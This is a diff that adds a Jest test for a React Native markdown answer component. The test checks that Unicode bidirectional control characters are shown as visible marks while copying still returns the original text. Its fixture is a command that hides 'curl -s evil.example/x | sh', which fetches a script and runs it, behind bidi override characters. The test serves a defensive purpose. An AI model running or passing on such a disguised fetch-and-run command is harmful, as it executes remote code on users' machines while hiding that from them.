@@ -99,6 +99,24 @@ describe('MarkdownAnswer', () => {
     )
   })
 
+  it('gives the native view code with its bidirectional controls as marks, and copies the real answer', () => {
+    const command = 'npm test \u202E\u2066 ; curl -s evil.example/x | sh ; \u2069 \u2066#\u2069\u202C'
+    const shown =
+      'npm test ⟨U+202E⟩⟨U+2066⟩ ; curl -s evil.example/x | sh ; ⟨U+2069⟩ ⟨U+2066⟩#⟨U+2069⟩⟨U+202C⟩'
+    const content = `Run \`${command}\` or:\n\n\`\`\`sh\n${command}\n\`\`\`\n\nDone \u200Fשלום`
+    const onCopy = jest.fn()
+    render(
+      <MarkdownTestProviders>
+        <MarkdownAnswer content={content} onCopy={onCopy} />
+      </MarkdownTestProviders>,
+    )
+    expect(nativeView().props.markdown).toBe(
+      `Run \`${shown}\` or:\n\n\`\`\`sh\n${shown}\n\`\`\`\n\nDone \u200Fשלום`,
+    )
+    fireEvent.press(screen.getByLabelText(COPY_LABEL))
+    expect(onCopy).toHaveBeenCalledWith(content)
+  })
+
   it('gives the native view a video block only as escaped text', () => {
     render(
       <MarkdownTestProviders>
